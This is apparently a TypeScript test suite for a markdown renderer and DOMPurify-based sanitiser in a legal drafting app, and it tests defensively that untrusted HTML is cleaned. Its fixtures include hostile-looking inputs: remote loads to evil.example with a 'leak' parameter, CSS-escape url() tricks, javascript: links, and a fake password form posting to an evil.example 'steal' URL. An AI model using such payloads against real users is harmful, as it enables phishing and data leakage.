// Sanitiser behaviour under jsdom (happy-dom's DOMPurify does not sanitise), parser from npm.
import assert from 'node:assert/strict';
import { test } from 'node:test';
import createDOMPurify from 'dompurify';
import fc from 'fast-check';
import { JSDOM } from 'jsdom';
import { Marked } from 'marked';
import { MD_CONFIG, createMd, fenceTitle, installParser, installSanitiser, isLocal, sanitise, type MarkdownParser, type OnePass, type Sanitiser } from './markdown';

const PAGE = 'https://app.example/app.html';

function setup(opts: { docStyles?: { title: (s: string) => string }; page?: string } = {}) {
  const dom = new JSDOM('<!doctype html><body></body>', { url: opts.page ?? PAGE });
  const purify = createDOMPurify(dom.window as unknown as Window & typeof globalThis) as unknown as Sanitiser;
  const parser = new Marked() as unknown as MarkdownParser;
  installParser(parser, { docStyles: () => opts.docStyles ?? null });
  installSanitiser(purify, () => opts.page ?? PAGE);
  const reparse = (html: string) => new dom.window.DOMParser().parseFromString(html, 'text/html');
  const one: OnePass = { plain: createDOMPurify(dom.window as unknown as Window & typeof globalThis) as unknown as Sanitiser, pageHref: () => opts.page ?? PAGE, reparse };
  const md = createMd({ parser: () => parser, purify: () => purify, onePass: () => one });
  const frag = (html: string) => {
    const el = dom.window.document.createElement('div');
    el.innerHTML = html;
    return el;
  };
  return { dom, purify, parser, md, frag, one };
}

const fence = (body: string, label = 'document') => '```' + label + '\n' + body + '\n```\n';

test('two document fences give two numbered blocks with the six buttons, later ones higher', () => {
  const { md, frag } = setup();
  const out = frag(md('Intro\n\n' + fence('# Motion *to* Dismiss\nline one\nline two') + '\n' + fence('no heading here')));
  const blocks = [...out.querySelectorAll('.docblock')];
  assert.deepEqual(blocks.map((b) => b.getAttribute('data-docid')), ['doc1', 'doc2']);
  for (const b of blocks) {
    assert.deepEqual([...b.querySelectorAll('.docbar .docbtns button')].map((x) => [x.getAttribute('data-doc'), x.textContent]), [
      ['edit', 'Edit'], ['open', 'Open in Drafts'], ['copy', 'Copy'], ['docx', 'Word'], ['pdf', 'PDF'], ['cite', 'Check citations'],
    ]);
    assert.ok(b.querySelector(':scope > .docpaper'));
    assert.equal(b.querySelector(':scope > textarea[data-src]')?.hasAttribute('hidden'), true);
  }
  assert.equal(blocks[0]!.querySelector('.docbar span b')!.textContent, 'Motion to Dismiss');
  assert.equal(blocks[0]!.querySelector('.docbar > span')!.textContent, 'Motion to Dismiss · draft for attorney review');
  assert.equal(blocks[1]!.querySelector('.docbar span b')!.textContent, 'Draft');
  // single line breaks inside the paper are line breaks; outside they are not
  assert.equal(blocks[0]!.querySelectorAll('.docpaper br').length, 1);
  assert.equal(frag(md('a\nb')).querySelectorAll('br').length, 0);
  const third = frag(md(fence('x'))).querySelector('.docblock')!;
  assert.equal(third.getAttribute('data-docid'), 'doc3');
});

test('the hidden source reads back unchanged, markup characters included', () => {
  const { md, frag } = setup();
  const src = '# A & B <v. C>\n\n"quoted" & <b>not bold</b>\n  indented';
  const area = frag(md(fence(src))).querySelector('textarea[data-src]') as HTMLTextAreaElement;
  assert.equal(area.value, src);
});

for (const label of ['Document', 'document draft', 'js', '']) {
  test(`a fence labelled ${JSON.stringify(label)} stays a code block`, () => {
    const { md, frag } = setup();
    const out = frag(md(fence('# T\nbody', label)));
    assert.equal(out.querySelector('.docblock'), null);
    assert.ok(out.querySelector('pre code'));
  });
}

test('a document fence inside a document fence becomes a block of its own', () => {
  const { md, frag } = setup();
  const out = frag(md('````document\n# Outer\n```document\n# Inner\n```\n````\n'));
  assert.deepEqual([...out.querySelectorAll('.docblock b')].map((b) => b.textContent), ['Outer', 'Inner']);
});

test('document blocks come out as a parse with their bars would give them, and a look-alike block gets no bar', () => {
  const { md, parser, purify } = setup();
  // the page's own sanitiser, pass after pass, on a parse that writes the bars in place
  const whole = createMd({ parser: () => parser, purify: () => purify });
  const ids = (html: string) => html.replace(/data-docid="doc\d+"/g, 'data-docid');
  const inputs = [
    'Intro [x](https://a.example)\n\n' + fence('# Motion *to* Dismiss\nline <CLIENT NAME>\n\n- a\n- b') + fence('no heading'),
    '````document\n# Outer\n```document\n# Inner\n```\n````\n',
    '<b>open ' + fence('# After an open tag') + 'text',
    '| a | b |\n|---|---|\n| 1 | 2 |\n\n' + fence('# T & <U>\n"q"'),
  ];
  for (const input of inputs) assert.equal(ids(md(input)), ids(whole(input)), input);
  // on a fresh page the real block is doc1, the id the look-alike takes
  const forged = '<div class="docblock" data-docid="doc1" data-zv-bar="guess"><div class="docpaper">p</div></div>';
  const out = setup().md(forged + '\n\n' + fence('# Real'));
  assert.ok(out.includes('<div class="docblock" data-docid="doc1"><div class="docbar"><span><b>Real</b>'), 'the real block has its bar');
  assert.equal((out.match(/class="docbar"/g) ?? []).length, 1, 'the real block alone has a bar');
  assert.ok(!out.includes('data-zv-bar'), 'no marker is left in the markup');
  assert.ok(out.includes('<div class="docblock" data-docid="doc1"><div class="docpaper">p</div></div>'));
});

test('the style engine gives the title when the page has it', () => {
  const { md, frag } = setup({ docStyles: { title: (s) => `T:${s.length}` } });
  assert.equal(frag(md(fence('abc'))).querySelector('.docblock b')!.textContent, 'T:3');
});

for (const [input, want] of [
  ['# Heading _with_ `marks`\nx', 'Heading with marks'],
  ['## Level two\nbody', 'Draft'],
  ['#NoSpace', 'Draft'],
  ['para\n#  Spaced **bold**  ', 'Spaced bold'],
] as const) {
  test(`fenceTitle(${JSON.stringify(input)})`, () => assert.equal(fenceTitle(input), want));
}

for (const [value, page, want] of [
  ['', PAGE, true], ['  ', PAGE, true], ['#top', PAGE, true], ['DATA:image/png;base64,AA', PAGE, true], ['blob:https://app.example/x', PAGE, true],
  ['/img/a.png', PAGE, true], ['https://app.example/a.png', PAGE, true],
  ['https://evil.example/a.png', PAGE, false], ['//evil.example/a.png', PAGE, false], ['data:text/html,x', PAGE, false],
  ['javascript:alert(1)', PAGE, false], ['http://app.example/a.png', PAGE, false],
  // the private origin is no web scheme, so even its own relative addresses do not count
  ['img/a.png', 'zorvik://app/app.html', false],
  ['http://[bad', PAGE, false],
] as const) {
  test(`isLocal(${JSON.stringify(value)}) on ${page} is ${want}`, () => assert.equal(isLocal(value, page), want));
}

test('remote loads are stripped; local and inline images and links stay', () => {
  const { md, frag } = setup();
  const out = frag(md([
    '<img id="r" src="https://evil.example/p.png?leak=1">',
    '<img id="d" src="data:image/png;base64,iVBORw0KGgo=">',
    '<img id="l" src="/local.png" srcset="/a.png 2x">',
    '<iframe src="https://evil.example"></iframe>',
    '<style>body{background:url(https://evil.example/x)}</style>',
    '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
    '<p id="bg" style="background:URL (https://evil.example/x)">bg</p>',
    '<p id="ok" style="color: red">ok</p>',
    '<video id="v" poster="https://evil.example/p.jpg"></video>',
    '<svg><image id="si" href="https://evil.example/s.png"></image></svg>',
    '[a link](https://example.org/page)',
  ].join('\n\n')));
  assert.equal(out.querySelector('#r')!.hasAttribute('src'), false);
  assert.equal(out.querySelector('#d')!.getAttribute('src'), 'data:image/png;base64,iVBORw0KGgo=');
  assert.equal(out.querySelector('#l')!.getAttribute('src'), '/local.png');
  assert.equal(out.querySelector('#l')!.hasAttribute('srcset'), false);
  for (const sel of ['iframe', 'style', 'object', 'embed']) assert.equal(out.querySelector(sel), null, sel);
  assert.doesNotMatch(out.innerHTML, /evil\.example/);
  assert.equal(out.querySelector('#bg')!.hasAttribute('style'), false);
  assert.equal(out.querySelector('#ok')!.hasAttribute('style'), false, 'not even a harmless style');
  const a = out.querySelector('a')!;
  assert.deepEqual([a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')], ['https://example.org/page', '_blank', 'noopener noreferrer']);
});

test('no style attribute survives, whatever it paints with', () => {
  const { md, frag } = setup();
  for (const style of [
    'position:fixed; inset:0; z-index:2147483647', 'outline:99999px solid #fff', 'box-shadow:0 0 0 99999px #fff',
    'width:100vw;height:100vh', 'margin:-500px 0 0 -500px', 'transform:scale(50)', 'color:red', 'pos\\69tion:fixed',
  ]) {
    const out = frag(md(`<div id="x" style="${style}">x</div>\n\n<svg id="s" style="${style}"><rect width="1" height="1"/></svg>`));
    assert.equal(out.querySelectorAll('[style]').length, 0, style);
    assert.ok(out.querySelector('#x') && out.querySelector('#s'), 'the elements themselves stay');
  }
});

test('classes other than the document block\'s go, so none of the page\'s own rules reach an answer', () => {
  const { md, frag } = setup();
  const out = frag(md([
    '<div id="m" class="modal show">Your session expired</div>',
    '<div id="mixed" class="docpaper  zv-sheet\tdocbar">mixed</div>',
    '```js\nlet a = 1;\n```',
    fence('# Real\nbody'),
  ].join('\n\n')));
  assert.equal(out.querySelector('#m')!.hasAttribute('class'), false);
  assert.equal(out.querySelector('#mixed')!.getAttribute('class'), 'docpaper docbar');
  assert.equal(out.querySelector('pre code')!.hasAttribute('class'), false);
  const block = out.querySelector('div[data-docid]')!;
  assert.deepEqual([block.className, block.querySelector('.docbar .docbtns') !== null, block.querySelector(':scope > .docpaper') !== null], ['docblock', true, true]);
});

test('a style that loads from elsewhere through CSS escapes loses its style attribute', () => {
  const { md, frag } = setup();
  for (const style of [
    'background:u\\72l(https://evil.example/a.png)', 'background:\\75rl(https://evil.example/a.png)',
    'background:\\000075 rl(https://evil.example/a.png)', 'background-image:image-s\\65t("https://evil.example/a.png" 1x)',
    'background:U\\52L(https://evil.example/a.png)',
  ]) {
    const el = frag(md(`<p id="x" style="${style}">x</p>`)).querySelector('#x')!;
    assert.equal(el.hasAttribute('style'), false, style);
  }
});

test('form parts go with their content; the task list check boxes and the block source stay', () => {
  const { md, frag } = setup();
  const out = frag(md([
    '<form action="https://evil.example/steal"><p id="in-form">Password</p><input type="password" name="pw"><button id="b1">Sign in</button></form>',
    '<input id="text" type="text"><input id="live" type="checkbox"><input id="img" type="image" src="/x.png">',
    '<select><option>a</option></select><textarea id="ta">note</textarea><dialog open>Enter your password</dialog>',
    '<p><button id="b2" popovertarget="fake">Continue</button></p><div id="fake" popover>Sign in again</div>',
    '- [x] filed\n- [ ] served',
    fence('# Draft\nbody'),
  ].join('\n\n')));
  for (const sel of ['form', '#in-form', '#b1', '#text', '#live', '#img', 'select', 'option', '#ta', 'dialog']) assert.equal(out.querySelector(sel), null, sel);
  const boxes = [...out.querySelectorAll('input')].map((i) => [i.getAttribute('type'), i.hasAttribute('disabled'), i.hasAttribute('checked')]);
  assert.deepEqual(boxes, [['checkbox', true, true], ['checkbox', true, false]]);
  assert.equal(out.querySelectorAll('textarea[hidden][data-src]').length, 1);
  assert.ok(out.querySelector('#b2'), 'a button stays');
  assert.equal(out.querySelector('#fake')!.hasAttribute('popover'), false);
});

test('inside a document block markup shows as written and Markdown still applies; outside it markup stays markup', () => {
  const { md, frag } = setup();
  const source = 'Dear <CLIENT NAME>,\non <date of hearing> at <b>ten</b>, **sharp**.\n\n<div>held</div>';
  const out = frag(md(fence('# Notice\n' + source) + '<b id="outside">bold</b>'));
  const paper = out.querySelector('.docpaper')!;
  assert.match(paper.textContent!, /Dear <CLIENT NAME>,\s*on <date of hearing> at <b>ten<\/b>, sharp\./);
  assert.match(paper.textContent!, /<div>held<\/div>/);
  assert.deepEqual([...paper.querySelectorAll('strong')].map((e) => e.textContent), ['sharp']);
  assert.equal(paper.querySelectorAll('b, div, client').length, 0);
  assert.equal((out.querySelector('textarea[data-src]') as HTMLTextAreaElement).value, '# Notice\n' + source);
  assert.equal(out.querySelector('#outside')!.textContent, 'bold');
});

test('the hooks hold on direct sanitiser calls, even when the caller allows the elements', () => {
  const { purify, frag } = setup();
  const out = frag(String(purify.sanitize(
    '<iframe src="/x"></iframe><style>p{}</style><link rel="stylesheet" href="https://evil.example/c.css"><div style="background-image: image-set(x)">d</div><object data="/o"></object><embed src="/e">',
    { ADD_TAGS: ['iframe', 'style', 'link', 'object', 'embed'], FORCE_BODY: true },
  )));
  for (const sel of ['iframe', 'style', 'link', 'object', 'embed']) assert.equal(out.querySelector(sel), null, sel);
  assert.equal(out.querySelector('div')!.hasAttribute('style'), false);
});

test('the hooks are installed once: a second install adds no second set', () => {
  const { purify, parser, frag } = setup();
  installSanitiser(purify, () => PAGE);
  installParser(parser, { docStyles: () => null });
  const md = createMd({ parser: () => parser, purify: () => purify });
  const html = md(fence('# One') + '[x](https://a.example)');
  assert.equal(frag(html).querySelectorAll('.docblock').length, 1);
  assert.equal(frag(html).querySelectorAll('.docblock .docblock').length, 0);
});

test('an SVG link is left without target', () => {
  const { purify, frag } = setup();
  const out = frag(String(purify.sanitize('<svg><a href="#x"><text>t</text></a></svg>')));
  assert.equal(out.querySelector('svg a')?.hasAttribute('target'), false);
});

test('without a sanitiser md gives the escaped text, nothing gives the empty text', () => {
  const parser = new Marked() as unknown as MarkdownParser;
  const md = createMd({ parser: () => parser, purify: () => null });
  assert.equal(md('# <b>x</b> & y'), '# &lt;b&gt;x&lt;/b&gt; &amp; y');
  assert.equal(md(undefined), '');
  const { md: full } = setup();
  assert.equal(full(null), '');
});

// Inputs from a small grammar of the markup an answer can carry, hostile pieces included.
const TAGS = ['p', 'div', 'a', 'img', 'b', 'table', 'tr', 'td', 'svg', 'math', 'style', 'iframe', 'textarea', 'form', 'select', 'option', 'noscript', 'template', 'ul', 'li', 'span'];
const ATTRS = [
  'src="https://e.example/x"', 'src="/l.png"', 'src="data:image/png;base64,AA"', 'href="javascript:x"', 'href="https://e.example"',
  'style="background:url(x)"', 'style="color:red"', 'srcset="a 1x"', 'data-docid="doc9"', 'hidden', 'onclick="x()"', 'id="i"', 'xlink:href="#a"',
];
const TEXT = ['x', '&amp;', '<', '>', '"', '\n', '```document\n# T\nbody\n```\n', '**b**', '<!--c-->', ']]>', '&lt;img&gt;'];
const markup: fc.Arbitrary<string> = fc.letrec<{ node: string }>((tie) => ({
  node: fc.oneof(
    { depthSize: 'small', withCrossShrink: true },
    fc.constantFrom(...TEXT),
    fc.tuple(fc.constantFrom(...TAGS), fc.array(fc.constantFrom(...ATTRS), { maxLength: 3 }), fc.array(tie('node'), { maxLength: 3 }), fc.boolean())
      .map(([t, a, kids, close]) => `<${t}${a.map((x) => ' ' + x).join('')}>${kids.join('')}${close ? `</${t}>` : ''}`),
  ),
})).node;

test('sanitising twice equals sanitising once, over generated inputs', () => {
  const { purify, md, one } = setup();
  // a second cleaning is one plain pass of the sanitiser, nothing settled about it
  const again = (s: string) => String(purify.sanitize('<!doctype html>' + s, { ...MD_CONFIG }));
  fc.assert(fc.property(fc.array(markup, { maxLength: 6 }).map((xs) => xs.join('')), (input) => {
    for (const once of [sanitise(purify, input, MD_CONFIG), sanitise(purify, input, MD_CONFIG, one)]) assert.equal(again(once), once);
    const rendered = md(input);
    assert.equal(again(rendered), rendered);
  }), { numRuns: Number(process.env.ZV_PROPERTY_RUNS) || 250 });
});
